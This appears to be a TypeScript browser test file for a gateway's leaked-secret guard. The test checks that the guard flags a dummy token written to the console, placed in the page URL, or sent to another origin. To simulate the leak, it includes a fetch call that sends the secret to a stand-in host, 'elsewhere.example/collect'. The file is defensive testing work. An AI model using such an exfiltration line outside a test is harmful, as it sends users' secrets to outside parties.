// The roads' guard against leaked secrets sees them wherever they go: console text, the page's
// address, and the address of a request or a console entry on another origin.
import { expect, gatewayTest, watchSecrets } from './fixtures';

const SECRET = 'sk-7f3a9c2e51';

gatewayTest.describe('secret guard', () => {
  gatewayTest('reports a secret in each place it can leak to', async ({ page, gateway }) => {
    const leaks = watchSecrets(page);
    await page.route('https://elsewhere.example/**', (r) => r.fulfill({ status: 404, body: '' }));
    // A document of the gateway's without the app's content policy, so a page could still leak.
    await page.goto(`${gateway.url}/static/favicon.png`);
    expect(leaks(gateway, [SECRET])).toEqual([]);

    await page.evaluate(async (secret) => {
      console.info(`token ${secret}`);
      await fetch(`https://elsewhere.example/collect?t=${secret}`, { mode: 'no-cors' }).catch(() => undefined);
      history.replaceState(null, '', `?code=${secret}`);
    }, SECRET);
    await page.goto(`${gateway.url}/static/favicon.png?code=${SECRET}`);
    // The guard reads what it saw once, at the end of a test.
    const kinds = new Set(leaks(gateway, [SECRET]).map((l) => l.split(':')[0]));
    expect([...kinds].sort()).toEqual(['address carries a secret', "another origin's address carries a secret", 'console line carries a secret']);
  });

  gatewayTest('lets the gateway itself read what it needs from the query', async ({ page, gateway }) => {
    const leaks = watchSecrets(page);
    await page.goto(`${gateway.url}/`);
    await page.locator('#splash').waitFor({ state: 'detached' });
    await page.evaluate((secret) => fetch(`/blade-auth/oauth/token?refresh_token=${secret}`, { method: 'POST' }).catch(() => undefined), SECRET);
    expect(leaks(gateway, [SECRET])).toEqual([]);
  });
});
